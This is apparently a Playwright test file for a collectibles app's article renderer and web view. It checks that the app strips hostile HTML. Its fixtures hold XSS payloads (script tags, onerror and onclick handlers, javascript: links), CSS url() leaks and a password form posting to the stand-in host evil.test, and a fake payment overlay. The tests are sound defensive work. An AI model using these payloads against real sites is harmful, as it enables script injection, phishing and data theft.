import type { Page } from '@playwright/test'
import { expect, test } from './fixtures'

const article = (page: Page) => page.locator('[data-route="/pages/home/article/article-detail"]')
/**
 * More than one top bar can match, so the last visible one in document order is taken.
 */
const title = (page: Page) => page.locator('.screen-top').filter({ visible: true }).last()

/** Opens article 9, answered with this HTML. */
async function openArticle(page: Page, heading: string, content: string) {
  await page.route('**/api/cms/article/getArticle?**', (route) =>
    route.fulfill({ json: { code: 0, msg: '', data: { id: 9, title: heading, content } } }),
  )
  await page.goto('/pages/home/article/article-detail?id=9')
}

/** The requests that go out to the foreign host, gathered as they leave. */
function foreignRequests(page: Page): string[] {
  const foreign: string[] = []
  page.on('request', (r) => {
    if (r.url().includes('evil.test')) foreign.push(r.url())
  })
  return foreign
}

test.describe('article and web view', () => {
  test('an article with a wide table: run-time title, the table scrolls sideways, the page does not', async ({
    page,
    signIn,
  }) => {
    await signIn()
    await page.goto('/pages/home/article/article-detail?id=2')
    await expect(title(page)).toContainText('本月发售日历')
    const wrap = article(page).locator('.rich-text__table')
    await expect(wrap.locator('td').first()).toHaveText('晨雾栖湖')
    await expect(wrap.locator('td').first()).toHaveCSS('border-right', '1px solid rgb(25, 27, 32)')
    await expect.poll(() => wrap.evaluate((el) => el.scrollWidth > el.clientWidth)).toBe(true)
    await wrap.evaluate((el) => el.scrollTo({ left: 120 }))
    await expect.poll(() => wrap.evaluate((el) => el.scrollLeft)).toBeGreaterThan(0)
    expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(390)
    await expect(article(page).locator('img').first()).toHaveAttribute('loading', 'lazy')
  })

  test('lists in articles and descriptions keep their bullets, numbers and indent', async ({ page, signIn }) => {
    await signIn()
    const marks = (list: ReturnType<Page['locator']>) =>
      list.evaluate((el) => {
        const style = getComputedStyle(el)
        return { type: style.listStyleType, indent: parseFloat(style.paddingLeft) > 0 }
      })
    await openArticle(page, '须知', '<ol><li>实名<ul><li>身份证</li></ul></li><li>绑定支付宝</li></ol>')
    await expect(article(page).getByText('绑定支付宝')).toBeVisible()
    expect(await marks(article(page).locator('ol'))).toEqual({ type: 'decimal', indent: true })
    expect(await marks(article(page).locator('li ul'))).toEqual({ type: 'circle', indent: true })
    // the seeded description of a collectible carries a bulleted list
    await page.unroute('**/api/cms/article/getArticle?**')
    await page.goto('/')
    await page.locator('.feed-card').first().click()
    const description = page.locator('[data-route="/pages/home/detail"] .rich-text ul')
    await expect(description.locator('li').first()).toHaveText('链上确权，永久存证')
    expect(await marks(description)).toEqual({ type: 'disc', indent: true })
  })

  test('a script payload in an article does not run; the markup around it stays', async ({ page, signIn }) => {
    await signIn()
    await openArticle(
      page,
      '注入',
      '<p id="p" onclick="window.__pwned=1">正文</p><script>window.__pwned=2</script>' +
        '<img src="/nowhere.png" onerror="window.__pwned=3"><a id="a" href="javascript:window.__pwned=4">链接</a>' +
        '<svg><script>window.__pwned=5</script></svg><table><tr><td>格</td></tr></table>',
    )
    await expect(article(page).getByText('正文')).toBeVisible()
    await article(page).getByText('正文').click()
    await article(page).getByText('链接').click()
    await expect(article(page).locator('td')).toHaveText('格')
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
    const html = await article(page).locator('.rich-text').innerHTML()
    expect(html).not.toMatch(/script|onclick|onerror|javascript:/i)
  })

  test('server HTML keeps no style sheet, form, control, frame or plug-in, and no style that lifts or loads', async ({
    page,
    signIn,
  }) => {
    await signIn()
    const foreign = foreignRequests(page)
    await openArticle(
      page,
      '伪装',
      '<style>input[value^="1"]{background:url(https://evil.test/1)} p{background:url(https://evil.test/p)}</style>' +
        '<form action="https://evil.test/steal"><input name="pw"><button>确认</button><textarea></textarea>' +
        '<select><option>1</option></select></form><iframe src="https://evil.test/f"></iframe>' +
        '<object data="https://evil.test/o"></object><embed src="https://evil.test/e">' +
        '<div id="layer" style="position:fixed;inset:0;z-index:9999;background:#fff url(https://evil.test/bg.png)">假的支付页</div>' +
        '<p id="kept" style="color: rgb(255, 0, 0); text-align: center; position: absolute; margin-top: -300px">留下的字</p>',
    )
    const kept = article(page).locator('#kept')
    await expect(kept).toHaveText('留下的字')
    await expect(kept).toHaveCSS('color', 'rgb(255, 0, 0)')
    await expect(kept).toHaveCSS('text-align', 'center')
    await expect(kept).toHaveCSS('position', 'static')
    expect(await kept.evaluate((el) => getComputedStyle(el).marginTop)).not.toBe('-300px')
    const layer = article(page).locator('#layer')
    await expect(layer).toHaveCSS('position', 'static')
    await expect(layer).toHaveCSS('background-image', 'none')
    const html = await article(page).locator('.rich-text').innerHTML()
    expect(html).not.toMatch(/<(style|form|input|button|textarea|select|iframe|object|embed)\b|url\(|z-index/i)
    await page.screenshot({ path: test.info().outputPath('article-phishing.png') })
    expect(foreign).toEqual([])
  })

  test('a tap on a map area or an SVG link of server HTML opens the web view, never sends the app away', async ({
    page,
    signIn,
    baseURL,
  }) => {
    await signIn()
    await page.route('https://evil.test/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<h1>假的</h1>' }),
    )
    await openArticle(
      page,
      '地图',
      '<img id="map" src="/files/covers/cover-01.jpg" usemap="#m" width="300" height="150" style="width: 300px; height: 150px">' +
        '<map name="m"><area shape="rect" coords="0,0,150,150" href="https://evil.test/look-alike" target="_top">' +
        '<area shape="rect" coords="150,0,300,150" href="/pages/my/index"></map>' +
        '<svg width="300" height="60"><a href="https://evil.test/svg"><rect width="300" height="60" fill="red"></rect></a></svg>',
    )
    const map = article(page).locator('#map')
    await expect(map).toBeVisible()
    // the right half leads to an address of the app itself: nothing happens
    await map.click({ position: { x: 225, y: 75 } })
    await map.click({ position: { x: 75, y: 75 } })
    const webview = page.locator('[data-route="/pages/webview"]')
    await expect(webview.locator('iframe')).toHaveAttribute('src', 'https://evil.test/look-alike')
    expect(new URL(page.url()).origin).toBe(baseURL)
    await page.goBack()
    await expect(webview).toHaveCount(0)
    await article(page).locator('svg rect').click()
    await expect(webview.locator('iframe')).toHaveAttribute('src', 'https://evil.test/svg')
    expect(new URL(page.url()).origin).toBe(baseURL)
  })

  test('server styles and elements draw nothing outside the rich text: computed margins, open dialogs', async ({
    page,
    signIn,
  }) => {
    await signIn()
    await openArticle(
      page,
      '位置',
      '<p id="m-before">前文</p><p id="m-up" style="margin-top:calc(1% - 1400px); color: red">上移</p>' +
        '<p id="m-left" style="margin-left:calc(5% - 900px)">左移</p><p id="m-em" style="margin-top:-3em">上移二</p>' +
        '<dialog open id="dialog">对话框里的字</dialog><p id="wide" style="width: 3000px">宽</p>',
    )
    const root = article(page).locator('.rich-text')
    await expect(root.getByText('对话框里的字')).toBeVisible()
    await expect(article(page).locator('dialog')).toHaveCount(0)
    await expect(root.locator('#m-up')).toHaveCSS('color', 'rgb(255, 0, 0)')
    const boxes = await root.evaluate((el) => {
      const rootBox = el.getBoundingClientRect()
      const ids = ['m-before', 'm-up', 'm-left', 'm-em']
      const rects = ids.map((id) => el.querySelector(`#${id}`)!.getBoundingClientRect())
      return {
        inside: rects.every((b) => b.top >= rootBox.top && b.left >= rootBox.left && b.bottom <= rootBox.bottom),
        order: rects.map((b) => b.top),
        left: rootBox.left,
        pageWidth: document.documentElement.scrollWidth,
      }
    })
    expect(boxes.inside).toBe(true)
    // each paragraph stays below the one before it
    expect(boxes.order).toEqual([...boxes.order].sort((a, b) => a - b))
    expect(boxes.left).toBeGreaterThanOrEqual(0)
    // the wide box is clipped by the rich text, not laid over the page
    expect(boxes.pageWidth).toBeLessThanOrEqual(390)
    await page.screenshot({ path: test.info().outputPath('article-positions.png') })
  })

  test('server HTML loads no table background or video poster; phone addresses stay on links only', async ({
    page,
    signIn,
  }) => {
    await signIn()
    const foreign = foreignRequests(page)
    await openArticle(
      page,
      '外链',
      '<table background="https://evil.test/t.png"><tr background="https://evil.test/r.png">' +
        '<td background="https://evil.test/d.png">格</td></tr></table>' +
        '<video id="video" poster="https://evil.test/v.png" width="100" height="60"></video>' +
        '<img id="sms" src="sms:10086" alt="短信"><a id="tel" href="tel:10086">拨打客服</a>' +
        '<map name="m"><area id="area" shape="rect" coords="0,0,1,1" href="sms:10086"></map>',
    )
    const root = article(page).locator('.rich-text')
    await expect(root.locator('td')).toHaveText('格')
    await expect(root.locator('#tel')).toHaveAttribute('href', 'tel:10086')
    await root.locator('#tel').click()
    expect(await root.evaluate((el) => el.querySelectorAll('[background], [poster]').length)).toBe(0)
    expect(await root.locator('#sms').getAttribute('src')).toBeNull()
    expect(await root.locator('#area').getAttribute('href')).toBeNull()
    await expect(root.locator('#video')).toHaveCount(1)
    expect(foreign).toEqual([])
  })

  test("the web view judges the address the frame loads: scheme-relative forms are the app's own origin", async ({
    page,
    signIn,
    baseURL,
  }) => {
    await signIn()
    const screen = page.locator('[data-route="/pages/webview"] iframe')
    for (const src of ['http:/files/promo.html', 'HTTP:/files/promo.html', 'http:\\files\\promo.html']) {
      await page.goto(`/pages/webview?src=${src}`)
      await expect(screen, src).toHaveAttribute('sandbox', 'allow-scripts allow-forms')
      await expect(screen, src).toHaveAttribute('src', `${baseURL}/files/promo.html`)
      await expect(page.frameLocator('[data-route="/pages/webview"] iframe').locator('h1')).toHaveText(
        '澜栖 · 新春活动',
      )
      const frame = page.frames().find((f) => f.url() === `${baseURL}/files/promo.html`)
      const read = await frame!.evaluate(() => {
        try {
          return localStorage.getItem('NFT_TOKEN')
        } catch {
          return 'denied'
        }
      })
      expect(read, src).toBe('denied')
    }
  })

  test("a page of the app's own origin runs in an origin of its own; other sites keep theirs", async ({
    page,
    signIn,
    baseURL,
  }) => {
    await signIn()
    const own = `${baseURL}/files/promo.html?from=banner`
    await page.goto(`/pages/webview?src=${own}`)
    const frame = page.frameLocator('[data-route="/pages/webview"] iframe')
    await expect(frame.getByRole('heading', { name: '澜栖 · 新春活动' })).toBeVisible()
    const handle = page.frames().find((f) => f.url() === own)
    const reads = await handle!.evaluate(() => {
      const attempt = (read: () => unknown) => {
        try {
          return read()
        } catch {
          return 'denied'
        }
      }
      return [attempt(() => localStorage.getItem('NFT_TOKEN')), attempt(() => parent.localStorage.getItem('NFT_TOKEN'))]
    })
    expect(reads).toEqual(['denied', 'denied'])

    // the same server under another name is another site, with its own origin kept
    const other = own.replace('127.0.0.1', 'localhost')
    await page.goto(`/pages/webview?src=${other}`)
    await expect(page.locator('[data-route="/pages/webview"] iframe')).toHaveAttribute(
      'sandbox',
      'allow-scripts allow-same-origin allow-forms',
    )
  })

  test('without a sign-in the article brings up the sign-in screen', async ({ page }) => {
    await page.goto('/pages/home/article/article-detail?id=2')
    await expect(page.locator('[data-route="/pages/login/login"]')).toBeVisible()
  })

  test('the web view shows the whole address with its own query and a light-gold bar until it loads', async ({
    page,
    signIn,
    baseURL,
  }) => {
    await signIn()
    let release: () => void = () => {}
    const held = new Promise<void>((resolve) => (release = resolve))
    await page.route(
      (url) => url.pathname === '/files/promo.html',
      async (route) => {
        await held
        await route.continue()
      },
    )
    const address = `${baseURL}/files/promo.html?from=banner&x=1`
    // the frame's load is held back, so only wait for the app's own address
    await page.goto(`/pages/webview?src=${address}`, { waitUntil: 'domcontentloaded' })
    const screen = page.locator('[data-route="/pages/webview"]')
    await expect(title(page)).toContainText('加载中...')
    await expect(screen.locator('iframe')).toHaveAttribute('src', address)
    // the sandbox's banner page shares the app's origin, so it runs in an origin of its own
    await expect(screen.locator('iframe')).toHaveAttribute('sandbox', 'allow-scripts allow-forms')
    await expect(screen.locator('.webview__bar')).toHaveCSS('background-color', 'rgb(249, 223, 184)')
    release()
    await expect(screen.locator('.webview__bar')).toHaveCount(0)
  })

  test('the web view loads nothing but http and https', async ({ page, signIn }) => {
    await signIn()
    await page.goto('/pages/webview?src=javascript:alert(1)')
    const screen = page.locator('[data-route="/pages/webview"]')
    await expect(screen).toBeVisible()
    await expect(screen.locator('iframe')).toHaveCount(0)
  })
})
